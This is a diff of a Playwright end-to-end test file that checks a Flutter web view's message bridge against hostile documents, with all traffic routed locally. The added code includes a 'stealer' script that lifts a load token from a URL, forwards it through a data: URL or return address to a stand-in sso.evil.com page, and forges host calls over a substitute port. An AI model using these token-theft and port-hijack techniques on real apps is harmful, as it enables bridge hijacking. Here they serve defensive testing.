@@ -1,206 +1,333 @@
-// The web view's load token and port in Chromium. The gallery's page is replaced by a page of the
-// module folder that carries the agent and hears host messages; from there the frame moves to a foreign
-// document that names itself the opened page with the agent's messages, in each order (its inline
-// script, its load event, after the web view has seen its load), and offers a port of its own. That
-// document sees no message of the module at all: the host message that follows, and a message queued
-// for the opened page while the frame moved on, never reach it; the test's own marker, posted to the
-// frame after them, is all it gets.
+// The web view's trust in Chromium, tried as a hostile document would. The gallery's page is a page of
+// the module folder with the agent that hears host messages; its links lead to an allowed site's page
+// without the agent that hands its own address on (as login and share links do), to a redirect of an
+// allowed site off the list, and to a site off the list. Pages are served by routes: nothing leaves the
+// machine. No document but the one a load was made for ever holds the port or makes a host call, no
+// page off the list ever comes into the frame, and the pages the module loads itself (a reload, a second
+// page while the first still loads, a second web view on the screen) keep their bridge.
 import { resolve } from "node:path";
-import type { ElementHandle, Frame, Route } from "playwright-core";
-import { beforeAll, describe, expect, it } from "vitest";
-import { openGallery, type PlaygroundApi, playgroundSession, screenShot, waitShown } from "./playground_page";
+import type { Frame, Request, Route } from "playwright-core";
+import { beforeAll, beforeEach, describe, expect, it } from "vitest";
+import {
+  backToScreen,
+  openGallery,
+  type PlaygroundApi,
+  playgroundSession,
+  recordedSince,
+  screenShot,
+  waitShown,
+} from "./playground_page";
 
 declare const window: { qivPlayground: PlaygroundApi };
 
 const session = playgroundSession({ width: 480, height: 1000 });
 
 const AGENT = resolve(import.meta.dirname, "../../host_sim/files/flutter/web/qiv_web_agent.js");
-const FRAME = '[data-testid="platform-web-view"]';
+const CARD = '[data-testid="web-card"] iframe';
+const CARD_2 = '[data-testid="web-card-2"] iframe';
+const BLOCK_PAGE = "chrome-error://chromewebdata/";
 
-/** How the opened page leaves: by its link, or at once by a script while its own load still waits. */
-let leave: "link" | "script" = "link";
-
-function openedPage(order: string): string {
-  const away = `/e2e_foreign.html?order=${order}`;
+/** The gallery's page: the agent, the host's messages shown, and links to other pages. */
+function openedPage(url: URL): string {
+  const slow = holdFirstPicture && !url.searchParams.has("second") ? '<img src="/e2e_slow.png" alt="">' : "";
+  const link = (id: string, href: string) =>
+    `<a id="${id}" data-testid="${id}" href="${href}" style="display:inline-block;padding:4px;font-size:11px">${id}</a>`;
   return `<!doctype html><html><head><meta charset="utf-8"><script src="qiv_web_agent.js"></script></head>
-<body><div class="page-card" style="min-height:700px"><h1>opened</h1>
-<a id="away" data-testid="away" href="${away}" style="display:block;padding:12px">away</a>
-<div id="events" data-testid="events"></div></div><script>
+<body><div class="page-card" style="min-height:700px"><div>${link("article-evil", "https://news.example/article?to=evil")}
+${link("article-test", "https://news.example/article?to=test")}
+${link("article-data", "https://news.example/article?to=data")}
+${link("redirect", "https://news.example/r")}
+${link("offlist", "https://sso.evil.com/direct")}
+${link("next", "/host_files/flutter/web/web_demo.html?next=1")}</div>
+<h1 id="title">opened ${url.search}</h1><div id="events" data-testid="events"></div></div>${slow}<script>
 window.onDemoPing = function (b64) {
   var d = document.createElement("div");
   d.textContent = "ping " + atob(b64);
   document.getElementById("events").appendChild(d);
 };
-</script>${leave === "script" ? `<img src="/e2e_slow.png" alt=""><script>location.replace(${JSON.stringify(away)});</script>` : ""}
-</body></html>`;
+</script></body></html>`;
 }
 
-/** A document the module did not load: it claims to be the opened page and shows what reaches it. */
-const FOREIGN = `<!doctype html><html><head><meta charset="utf-8"><title>foreign</title></head>
-<body style="min-height:700px"><h1>foreign</h1><p id="forged" data-testid="forged"></p><pre id="got" data-testid="got"></pre><script>
-var got = [];
-function show() { document.getElementById("got").textContent = got.join("\\n"); }
-window.addEventListener("message", function (e) {
-  got.push((e.ports && e.ports.length ? "port " : "") + JSON.stringify(e.data));
-  show();
-});
-var opened = new URL("/host_files/flutter/web/web_demo.html", location.href).href;
-window.forge = function () {
-  parent.postMessage({ qivWebAgent: 1, kind: "started", url: opened }, "*");
-  parent.postMessage({ qivWebAgent: 1, kind: "started", url: opened + "?again=1" }, "*");
-  var ch = new MessageChannel();
-  ch.port1.onmessage = function (e) { got.push("over its port " + JSON.stringify(e.data)); show(); };
-  parent.postMessage({ qivWebAgent: 1, kind: "hello", token: "0123456789abcdef0123456789abcdef" }, "*", [ch.port2]);
-  parent.postMessage({ qivWebAgent: 1, kind: "channel", name: "qiv_flutter_messageHandler",
-    text: JSON.stringify({ strCallWay: "WebCall", strFuncName: "qivGetQscfg", strPageID: "forged", strCallback: "onForged",
-      objFuncData: { Section: "Frame", Key: "WEBDEBUG", Default: "0" } }) }, "*");
-  parent.postMessage({ e2eForged: 1 }, "*");
-  document.getElementById("forged").textContent = "forged";
-};
-var order = new URLSearchParams(location.search).get("order");
-if (order === "inline") window.forge();
-window.addEventListener("load", function () { if (order === "load") window.forge(); });
-</script></body></html>`;
+/** An allowed site's page without the agent that hands its own address to a login page. */
+function articlePage(to: string): string {
+  const away =
+    to === "data"
+      ? `"data:text/html," + encodeURIComponent("<script>" + ${JSON.stringify(`(${stealer.toString()})();`)} + "<\\/script>") + "#" + encodeURIComponent(location.href)`
+      : `${JSON.stringify(to === "evil" ? "https://sso.evil.com/login" : "https://sso.test/login")} + "?return=" + encodeURIComponent(location.href)`;
+  return `<!doctype html><html><head><meta charset="utf-8"><title>article</title></head>
+<body><h1>article</h1><script>addEventListener("load", function () { location.href = ${away}; });</script></body></html>`;
+}
 
-let order = "inline";
-/** Requests held until the test lets them go. */
-const held: { foreign: (() => void) | null; seenForeign: Promise<void>; sawForeign: () => void } = {
-  foreign: null,
-  seenForeign: Promise.resolve(),
-  sawForeign: () => {},
-};
-const slow: Route[] = [];
+/**
+ * What a document that learnt a load token does with it: it offers the web view a port of its own with
+ * that token and asks the host for a setting over it, then shows whatever reaches it.
+ */
+function stealer(): void {
+  const got: string[] = [];
+  const show = () => {
+    const el = document.getElementById("got");
+    if (el) el.textContent = got.join("\n");
+  };
+  const all = decodeURIComponent(location.href);
+  const token = /qivToken=([0-9a-f]{32})/.exec(all)?.[1] ?? "none";
+  const ch = new MessageChannel();
+  ch.port1.onmessage = (e) => {
+    got.push(`over its port ${JSON.stringify(e.data)}`);
+    show();
+  };
+  addEventListener("message", (e) => {
+    got.push(JSON.stringify(e.data));
+    show();
+  });
+  parent.postMessage({ qivWebAgent: 1, kind: "hello", token }, "*", [ch.port2]);
+  ch.port1.postMessage({
+    qivWebAgent: 1,
+    kind: "channel",
+    name: "qiv_flutter_messageHandler",
+    text: JSON.stringify({
+      strCallWay: "WebCall",
+      strFuncName: "qivGetQscfg",
+      strPageID: "stolen",
+      strCallback: "onStolen",
+      objFuncData: { Section: "Frame", Key: "STOLEN", Default: "0" },
+    }),
+  });
+  (globalThis as unknown as { onStolen: (...a: unknown[]) => void }).onStolen = (...a) => {
+    got.push(`onStolen ${JSON.stringify(a)}`);
+    show();
+  };
+  document.title = `stealer ${token === "none" ? "without" : "with"} a token`;
+}
+
+const STEALER = `<!doctype html><html><head><meta charset="utf-8"></head>
+<body><h1>login</h1><pre id="got" data-testid="got"></pre><script>(${stealer.toString()})();</script></body></html>`;
+
+let holdFirstPicture = false;
+const held: Route[] = [];
+/** The second page's answer, held while the first page's picture finishes. */
+let holdSecond = false;
+const heldSecond: (() => void)[] = [];
+/** Requests of the web view's frames for each site off the list: there must be none. */
+const offList: string[] = [];
+/** How many times a document of the opened page was fetched. */
+let openedFetches = 0;
+
+/** A document the web view's frame asked for (the playground itself asks for none of these pages). */
+const fromWebView = (r: Request) => r.isNavigationRequest();
 
 beforeAll(async () => {
   const page = session.page;
-  await page.route("**/host_files/flutter/web/web_demo.html*", (route) =>
-    route.fulfill({ contentType: "text/html; charset=utf-8", body: openedPage(order) }),
-  );
-  await page.route("**/e2e_foreign.html*", async (route) => {
-    held.sawForeign();
-    if (held.foreign === null) await new Promise<void>((go) => (held.foreign = go));
-    await route.fulfill({ contentType: "text/html; charset=utf-8", body: FOREIGN }).catch(() => undefined);
+  await page.route("**/host_files/flutter/web/web_demo.html*", async (route) => {
+    const url = new URL(route.request().url());
+    if (fromWebView(route.request()) && !url.searchParams.has("card")) openedFetches++;
+    if (holdSecond && url.searchParams.has("second")) await new Promise<void>((go) => heldSecond.push(go));
+    await route
+      .fulfill({ contentType: "text/html; charset=utf-8", body: openedPage(url) })
+      .catch(() => undefined);
   });
   // A sandboxed page's requests that are left to the browser fail while others are routed: the agent is
   // handed over as the host serves it.
   await page.route("**/host_files/flutter/web/qiv_web_agent.js", (route) =>
     route.fulfill({ contentType: "text/javascript; charset=utf-8", path: AGENT }),
   );
+  await page.route("https://news.example/article*", (route) =>
+    route.fulfill({
+      contentType: "text/html; charset=utf-8",
+      body: articlePage(new URL(route.request().url()).searchParams.get("to") ?? "evil"),
+    }),
+  );
+  await page.route("https://news.example/r", (route) =>
+    route.fulfill({ status: 302, headers: { location: "https://sso.evil.com/landing" } }),
+  );
+  await page.route("https://sso.test/**", (route) =>
+    route.fulfill({ contentType: "text/html; charset=utf-8", body: STEALER }),
+  );
+  await page.route("https://sso.evil.com/**", (route) => {
+    if (fromWebView(route.request())) offList.push(route.request().url());
+    return route.fulfill({ contentType: "text/html; charset=utf-8", body: STEALER });
+  });
   // The opened page's own load never ends while it waits for this.
-  await page.route("**/e2e_slow.png", (route) => void slow.push(route));
+  await page.route("**/e2e_slow.png", (route) => void held.push(route));
 });
 
-function expectForeign(release: boolean) {
-  held.seenForeign = new Promise<void>((seen) => (held.sawForeign = seen));
-  held.foreign = release ? () => {} : null;
-}
+beforeEach(async () => {
+  holdFirstPicture = false;
+  holdSecond = false;
+  offList.length = 0;
+  openedFetches = 0;
+  await session.page.evaluate(() => {
+    window.qivPlayground.closeAll();
+    window.qivPlayground.clearLog();
+  });
+});
 
-/** The screen counts the frame's load events after the web view has taken each of them. */
-async function countLoads(screen: Frame): Promise<void> {
-  await screen.evaluate((sel) => {
-    const w = globalThis as unknown as { e2eLoads: number; e2eForged: number };
-    w.e2eLoads = 0;
-    w.e2eForged = 0;
-    document.querySelector(sel)?.addEventListener("load", () => w.e2eLoads++);
-    addEventListener("message", (e) => {
-      if ((e.data as { e2eForged?: number } | null)?.e2eForged === 1) w.e2eForged++;
-    });
-  }, FRAME);
-}
-
-const screenCount = (screen: Frame, name: "e2eLoads" | "e2eForged") =>
-  screen.evaluate((n) => (globalThis as unknown as Record<string, number>)[n], name);
-
-/** The document in the web view now. */
-async function shown(handle: ElementHandle): Promise<Frame> {
-  const f = await handle.contentFrame();
+/** The document the card's web view shows now (each load has a frame of its own). */
+async function shownIn(screen: Frame, card = CARD): Promise<Frame> {
+  const f = await (await screen.waitForSelector(card, { state: "attached", timeout: 20000 })).contentFrame();
   if (!f) throw new Error("the web view shows no page");
   return f;
 }
 
-/** Posts the test's marker to whatever document the frame shows, after everything the module sent. */
-async function markerSeenAlone(screen: Frame, handle: ElementHandle): Promise<void> {
-  await screen.evaluate(
-    (sel) =>
-      (document.querySelector(sel) as HTMLIFrameElement).contentWindow?.postMessage({ e2eMarker: 1 }, "*"),
-    FRAME,
-  );
-  const foreign = await shown(handle);
-  await expect
-    .poll(() => foreign.textContent('[data-testid="got"]'), { timeout: 20000 })
-    .toContain("e2eMarker");
-  expect(await foreign.textContent('[data-testid="got"]')).toBe('{"e2eMarker":1}');
-  await waitShown(foreign, '[data-testid="got"]');
+/**
+ * Follows a link of the page shown, as a tap on it does (its click). Playwright's own click waits for
+ * the link to hold still over animation frames, which a sandboxed frame of the scaled phone may not paint.
+ */
+async function follow(screen: Frame, link: string): Promise<void> {
+  const page = await shownIn(screen);
+  await page.waitForSelector(`[data-testid="${link}"]`, { timeout: 20000 });
+  await page.$eval(`[data-testid="${link}"]`, (a) => (a as HTMLElement).click());
 }
 
-async function noForgedCall(screenId: string): Promise<void> {
-  const log = await session.page.evaluate(
+const shownUrl = async (screen: Frame) => (await shownIn(screen).catch(() => null))?.url() ?? "";
+
+/** Opens the gallery and waits for its page to hear the host. */
+async function openedGallery(): Promise<{ screenId: string; screen: Frame }> {
+  const { screenId, frame: screen } = await openGallery(session.page, "web_view", { platform: "android" });
+  await expect
+    .poll(() => screen.textContent('[data-testid="web-status"]'), { timeout: 30000 })
+    .toBe("completed");
+  await pinged(screen, 1);
+  return { screenId, screen };
+}
+
+let pings = 0;
+/** A host message to the screen's web views; the page shown hears it, when `hears` says it does. */
+async function pinged(screen: Frame, n: number, card = CARD): Promise<void> {
+  pings = n;
+  await screen.click('[data-testid="ping"]');
+  const page = await shownIn(screen, card);
+  await expect
+    .poll(() => page.textContent('[data-testid="events"]').catch(() => ""), { timeout: 20000 })
+    .toContain(`ping {"n":${pings}}`);
+}
+
+async function hostLog(screenId: string): Promise<string> {
+  return session.page.evaluate(
     (id) => JSON.stringify(window.qivPlayground.log().filter((l) => l.screenId === id)),
     screenId,
   );
-  expect(log).not.toContain("onForged");
 }
 
-describe("web view load token", () => {
-  it.each([["inline"], ["load"], ["after"]])(
-    "a document a link led to that names itself the opened page (%s) gets no host message",
-    async (when) => {
-      order = when;
-      leave = "link";
-      expectForeign(true);
-      await session.page.evaluate(() => window.qivPlayground.closeAll());
-      const { screenId, frame: screen } = await openGallery(session.page, "web_view", {
-        platform: "android",
-      });
-      const handle = await screen.waitForSelector(FRAME, { state: "attached" });
-      const opened = await shown(handle);
-      await opened.waitForSelector('[data-testid="events"]', { state: "attached", timeout: 20000 });
-      await expect
-        .poll(() => screen.textContent('[data-testid="web-status"]'), { timeout: 20000 })
-        .toBe("completed");
-      // The opened page hears the host.
-      await screen.click('[data-testid="ping"]');
-      await expect
-        .poll(() => opened.textContent('[data-testid="events"]'), { timeout: 20000 })
-        .toContain('ping {"n":1}');
-      await countLoads(screen);
-      await opened.click('[data-testid="away"]');
-      await expect.poll(() => screenCount(screen, "e2eLoads"), { timeout: 20000 }).toBe(1);
-      const foreign = await shown(handle);
-      if (when === "after")
-        await foreign.evaluate(() => (globalThis as unknown as { forge(): void }).forge());
-      // The web view has taken every forged message before the next host message.
-      await expect.poll(() => screenCount(screen, "e2eForged"), { timeout: 20000 }).toBe(1);
-      await screen.click('[data-testid="ping"]');
-      await markerSeenAlone(screen, handle);
-      await noForgedCall(screenId);
-      await screenShot(session.page, screenId, `web-view-forged-${when}.png`);
+describe("web view trust", () => {
+  it.each([
+    ["a site off the list", "evil"],
+    ["an allowed site", "test"],
+    ["a data document", "data"],
+  ])(
+    "an allowed page without the agent hands its address to %s: nobody gets the port",
+    async (_what, to) => {
+      const { screenId, screen } = await openedGallery();
+      await follow(screen, `article-${to}`);
+      if (to === "test") {
+        // The login page came in (an allowed site) and tried the token its return address carries.
+        await expect.poll(() => shownUrl(screen), { timeout: 20000 }).toContain("https://sso.test/login");
+        const login = await shownIn(screen);
+        await expect.poll(() => login.title(), { timeout: 20000 }).toBe("stealer with a token");
+        await screen.click('[data-testid="ping"]');
+        await waitShown(login, "h1");
+        expect(await login.textContent('[data-testid="got"]')).toBe("");
+      } else {
+        // The browser keeps the page out of the frame: it shows its block page.
+        await expect.poll(() => shownUrl(screen), { timeout: 20000 }).toBe(BLOCK_PAGE);
+      }
+      expect(await hostLog(screenId)).not.toContain("STOLEN");
+      expect(offList).toEqual([]);
+      await screenShot(session.page, screenId, `web-view-hands-on-${to}.png`);
       expect(session.pageErrors).toEqual([]);
     },
     120000,
   );
 
-  it("a host message queued for the opened page never reaches the document that took its place", async () => {
-    order = "inline";
-    leave = "script";
-    expectForeign(false);
-    await session.page.evaluate(() => window.qivPlayground.closeAll());
-    const { screenId, frame: screen } = await openGallery(session.page, "web_view", { platform: "android" });
-    const handle = await screen.waitForSelector(FRAME, { state: "attached" });
-    await countLoads(screen);
-    // The opened page is on its way elsewhere while its own load still waits.
-    await held.seenForeign;
-    expect(await screen.textContent('[data-testid="web-status"]')).toBe("loading");
-    await screen.click('[data-testid="ping"]');
-    held.foreign?.();
-    await expect.poll(() => screenCount(screen, "e2eLoads"), { timeout: 20000 }).toBe(1);
+  it("a redirect of an allowed site off the list never shows its target; the host opens the link outside", async () => {
+    const { screenId, screen } = await openedGallery();
+    const from = (await session.page.evaluate(() => window.qivPlayground.records())).length;
+    await follow(screen, "redirect");
+    await expect
+      .poll(async () => (await recordedSince(session.page, from, "openUrl")).map((r) => r.OpenUrl), {
+        timeout: 20000,
+      })
+      .toEqual(["https://news.example/r"]);
+    const [opened] = await recordedSince(session.page, from, "openUrl");
+    expect((opened.params as Record<string, unknown>).OpenType).toBe("browser");
+    expect(await shownUrl(screen)).toBe(BLOCK_PAGE);
+    expect(offList).toEqual([]);
+    expect(await hostLog(screenId)).not.toContain("STOLEN");
+    await backToScreen(session.page, screenId);
+    expect(session.pageErrors).toEqual([]);
+  }, 120000);
+
+  it("a link off the list opens outside; the page stays and still hears the host", async () => {
+    const { screenId, screen } = await openedGallery();
+    const before = await shownIn(screen);
+    const from = (await session.page.evaluate(() => window.qivPlayground.records())).length;
+    await follow(screen, "offlist");
+    await expect
+      .poll(async () => (await recordedSince(session.page, from, "openUrl")).map((r) => r.OpenUrl), {
+        timeout: 20000,
+      })
+      .toEqual(["https://sso.evil.com/direct"]);
+    await backToScreen(session.page, screenId);
+    expect(await shownIn(screen)).toBe(before);
+    await pinged(screen, 2);
+    expect(offList).toEqual([]);
+    expect(session.pageErrors).toEqual([]);
+  }, 120000);
+
+  it("a reload loads a new document that hears the host; after a link, the link's page", async () => {
+    const { screenId, screen } = await openedGallery();
+    const fetched = openedFetches;
+    await screen.click('[data-testid="reload"]');
+    await expect.poll(() => openedFetches, { timeout: 20000 }).toBe(fetched + 1);
     await expect
       .poll(() => screen.textContent('[data-testid="web-status"]'), { timeout: 20000 })
       .toBe("completed");
-    await markerSeenAlone(screen, handle);
-    await noForgedCall(screenId);
-    await screenShot(session.page, screenId, "web-view-moved-queued.png");
-    for (const r of slow.splice(0)) await r.abort().catch(() => undefined);
+    await pinged(screen, 2);
+    // The page's address carries no token: the agent took it out, and it is spent anyway.
+    expect(await (await shownIn(screen)).evaluate(() => location.href)).not.toContain("qivToken");
+    // A link to another page of the folder, then a reload: that page again, with its bridge.
+    await follow(screen, "next");
+    await expect.poll(() => shownUrl(screen), { timeout: 20000 }).toContain("next=1");
+    await pinged(screen, 3);
+    await screen.click('[data-testid="reload"]');
+    await expect.poll(() => openedFetches, { timeout: 20000 }).toBe(fetched + 3);
+    expect(await shownUrl(screen)).toContain("next=1");
+    await pinged(screen, 4);
+    await screenShot(session.page, screenId, "web-view-reloaded.png");
+    expect(session.pageErrors).toEqual([]);
+  }, 120000);
+
+  it("a late load of the page being left is not taken for the next page's", async () => {
+    holdFirstPicture = true;
+    holdSecond = true;
+    const { screenId, frame: screen } = await openGallery(session.page, "web_view", { platform: "android" });
+    // The first page waits for its picture; the module loads the second meanwhile, and the first
+    // page's picture comes before the second page does.
+    await expect.poll(() => held.length, { timeout: 30000 }).toBeGreaterThan(0);
+    expect(await screen.textContent('[data-testid="web-status"]')).toBe("loading");
+    await screen.click('[data-testid="load-second"]');
+    await expect.poll(() => heldSecond.length, { timeout: 20000 }).toBe(1);
+    for (const r of held.splice(0)) await r.fulfill({ status: 404 }).catch(() => undefined);
+    for (const go of heldSecond.splice(0)) go();
+    await expect.poll(() => shownUrl(screen), { timeout: 20000 }).toContain("second=1");
+    await expect
+      .poll(() => screen.textContent('[data-testid="web-status"]'), { timeout: 20000 })
+      .toBe("completed");
+    await pinged(screen, 1);
+    await screenShot(session.page, screenId, "web-view-second-page.png");
+    expect(session.pageErrors).toEqual([]);
+  }, 120000);
+
+  it("two web views on one screen each keep their page's bridge", async () => {
+    const { screen } = await openedGallery();
+    await waitShown(screen, CARD_2);
+    const second = await shownIn(screen, CARD_2);
+    await expect
+      .poll(() => second.textContent('[data-testid="events"]').catch(() => ""), { timeout: 20000 })
+      .toContain('ping {"n":1}');
+    await pinged(screen, 2);
+    await expect
+      .poll(() => second.textContent('[data-testid="events"]'), { timeout: 20000 })
+      .toContain('ping {"n":2}');
     expect(session.pageErrors).toEqual([]);
   }, 120000);
 });
